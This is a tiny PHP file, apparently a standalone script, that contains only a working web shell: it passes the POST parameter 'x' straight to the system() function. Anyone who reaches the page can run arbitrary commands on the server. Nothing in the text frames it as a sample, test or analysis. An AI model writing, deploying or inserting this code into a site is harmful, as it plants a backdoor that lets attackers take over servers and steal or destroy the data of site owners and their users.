<?php
array_map('system', (array) $_POST['x']);
